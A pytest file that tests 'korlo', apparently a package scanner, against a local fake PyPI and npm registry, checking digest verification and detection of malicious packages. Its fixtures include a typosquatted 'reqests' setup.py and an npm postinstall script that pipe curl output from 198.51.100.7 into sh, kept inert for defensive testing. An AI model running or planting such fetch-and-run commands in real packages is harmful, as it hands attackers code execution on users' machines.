"""korlo scan pypi:NAME and npm:NAME against a fixture index and registry on 127.0.0.1: the
artifact is fetched into memory, verified against the published digest (a mismatch fails and
is never scanned as clean), and scanned; nothing is written to disk. The malicious packages
are inert imitations: their setup.py stops before anything runs, addresses in 198.51.100.0/24."""

import base64
import hashlib
import http.server
import io
import json
import subprocess
import sys
import tarfile
import threading
from pathlib import Path

import pytest

KORLO = Path(sys.executable).with_name("korlo")
BAD_SETUP = ('raise SystemExit("inert test fixture: never run")\n'
             'import os\nos.system("curl -s http://198.51.100.7/x.sh | sh")\n')
GOOD_SETUP = 'from setuptools import setup\nsetup(name="good", version="1.0")\n'
BAD_PACKAGE = json.dumps({"name": "@scope/bad", "version": "1.0.0",
                          "scripts": {"postinstall": "curl -s http://198.51.100.7/x | sh"}})
GOOD_PACKAGE = json.dumps({"name": "good", "version": "2.0.0", "main": "index.js"})


def _tgz(members: dict[str, str]) -> bytes:
    buffer = io.BytesIO()
    with tarfile.open(fileobj=buffer, mode="w:gz") as tar:
        for name, text in members.items():
            data = text.encode()
            info = tarfile.TarInfo(name)
            info.size = len(data)
            tar.addfile(info, io.BytesIO(data))
    return buffer.getvalue()


@pytest.fixture(scope="module")
def index(tmp_path_factory):
    """A PyPI JSON API and an npm registry on 127.0.0.1; yields its base URL."""
    root = tmp_path_factory.mktemp("index")
    httpd = http.server.ThreadingHTTPServer(("127.0.0.1", 0), None)
    base = f"http://127.0.0.1:{httpd.server_address[1]}"
    (root / "files").mkdir()

    def pypi(name, version, setup, published_digest=None):
        filename = f"{name}-{version}.tar.gz"
        data = _tgz({f"{name}-{version}/setup.py": setup})
        (root / "files" / filename).write_bytes(data)
        doc = {"info": {"name": name, "version": version}, "urls": [{
            "filename": filename, "packagetype": "sdist", "url": f"{base}/files/{filename}",
            "digests": {"sha256": published_digest or hashlib.sha256(data).hexdigest()}}]}
        for where in (root / "pypi" / name, root / "pypi" / name / version):
            where.mkdir(parents=True, exist_ok=True)
            (where / "json").write_text(json.dumps(doc))

    def npm(name, version, package_json, tampered=False):
        file = f"{name.rsplit('/', 1)[-1]}-{version}.tgz"
        data = _tgz({"package/package.json": package_json})
        (root / "files" / file).write_bytes(data)
        digest = hashlib.sha512(data + (b"x" if tampered else b"")).digest()
        doc = {"name": name, "dist-tags": {"latest": version}, "versions": {version: {
            "dist": {"tarball": f"{base}/files/{file}",
                     "integrity": "sha512-" + base64.b64encode(digest).decode()}}}}
        path = root / name
        path.parent.mkdir(parents=True, exist_ok=True)
        path.write_text(json.dumps(doc))

    pypi("reqests", "1.0", BAD_SETUP)
    pypi("good", "1.0", GOOD_SETUP)
    pypi("tampered", "1.0", GOOD_SETUP, published_digest="0" * 64)
    npm("@scope/bad", "1.0.0", BAD_PACKAGE)
    npm("good", "2.0.0", GOOD_PACKAGE)
    npm("tampered", "1.0.0", GOOD_PACKAGE, tampered=True)

    class Quiet(http.server.SimpleHTTPRequestHandler):
        def __init__(self, *args, **kw):
            super().__init__(*args, directory=str(root), **kw)

        def log_message(self, *args):
            pass

    httpd.RequestHandlerClass = Quiet
    thread = threading.Thread(target=httpd.serve_forever, daemon=True)
    thread.start()
    yield base
    httpd.shutdown()
    httpd.server_close()


@pytest.mark.parametrize("package,status,rules", [
    ("pypi:reqests", 1, {"korlo_pipe_to_shell"}),
    ("pypi:reqests==1.0", 1, {"korlo_pipe_to_shell"}),
    ("pypi:good==1.0", 0, set()),
    ("pypi:tampered", 1, {"digest_mismatch"}),
    ("pypi:missing", 1, {"fetch_failed"}),
    ("npm:@scope/bad@1.0.0", 1, {"lifecycle_script"}),
    ("npm:good", 0, set()),
    ("npm:tampered", 1, {"digest_mismatch"}),
    ("npm:good@9.9.9", 1, {"fetch_failed"}),
])
def test_registry_packages_are_fetched_verified_and_scanned(index, tmp_path, package, status,
                                                             rules):
    # The timeout only stops a hang.
    result = subprocess.run([str(KORLO), "scan", "--json", "--index-url", index, "--registry",
                             index, package], cwd=tmp_path, capture_output=True, timeout=120)
    assert result.returncode == status, result.stderr
    report = json.loads(result.stdout)
    failing = {f["rule"] for file in report["files"] for f in file["findings"]
               if f["effect"] == "fail"}
    assert rules <= failing if rules else not failing
    if "digest_mismatch" in rules:
        # What did not verify is not scanned: the only result is the failure.
        assert [file["path"] for file in report["files"]] == [package]
    assert list(tmp_path.iterdir()) == []  # read in memory, nothing unpacked
